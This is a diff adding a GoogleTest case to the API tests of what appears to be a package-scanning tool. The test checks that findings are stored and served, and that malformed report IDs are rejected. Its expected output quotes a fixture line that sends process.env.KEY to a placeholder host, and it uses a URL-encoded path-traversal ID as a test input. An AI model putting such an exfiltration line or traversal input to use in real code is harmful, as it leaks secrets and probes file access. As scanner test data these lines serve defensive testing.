@@ -1,6 +1,8 @@
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 
+#include <filesystem>
+
 #include "api/server.h"
 #include "support/http_util.h"
 #include "support/temp_dir.h"
@@ -93,6 +95,32 @@ TEST_F(APITest, ScannedReportIsServedByIDByteForByte) {
   EXPECT_EQ(install.body.rfind(R"({"action":"BLOCKED","report_id":")", 0), 0u) << install.body;
   EXPECT_EQ(install.body.substr(install.body.size() - 12), R"(,"risk":85})"
                                                            "\n");
+}
+
+TEST_F(APITest, FindingsAreSavedBesideTheReportAndServed) {
+  RawResponse scan = post(port_, "/scan", R"({"path": ")" + tmp_ / "pkg" + R"("})");
+  ASSERT_EQ(scan.status, 200);
+  const std::string id = scan.body.substr(14, 36);
+  RawResponse got = Get(port_, "/report/" + id + "/findings");
+  EXPECT_EQ(got.status, 200);
+  EXPECT_EQ(got.headers.Get("Content-Type"), "application/json");
+  EXPECT_EQ(got.body,
+            R"({"report_id":")" + id +
+                R"(","findings":[)"
+                R"({"rule":"EnvAccess","message":"accesses environment variables","severity":30,)"
+                R"("file":"index.js","line":1,"column":11,"excerpt":"const k = process.env.KEY;"},)"
+                R"({"rule":"NetworkAccess","message":"makes external network requests","severity":30,)"
+                R"("file":"index.js","line":2,"column":1,"excerpt":"fetch('https://x.example/' + k);"},)"
+                R"({"rule":"NetworkAccess","message":"makes external network requests","severity":30,)"
+                R"("file":"index.js","line":2,"column":8,"excerpt":"fetch('https://x.example/' + k);"}],)"
+                R"("findings_omitted":0})"
+                "\n");
+  EXPECT_TRUE(std::filesystem::exists(tmp_ / ("reports/findings/" + id + ".json")));
+  for (const char* bad : {"nope", "..%2Freports"}) {
+    RawResponse r = Get(port_, std::string("/report/") + bad + "/findings");
+    EXPECT_EQ(r.status, 404) << bad;
+    EXPECT_EQ(r.body, "findings not found\n");
+  }
 }
 
 TEST_F(APITest, ReportLookupsAndRouterAnswers) {
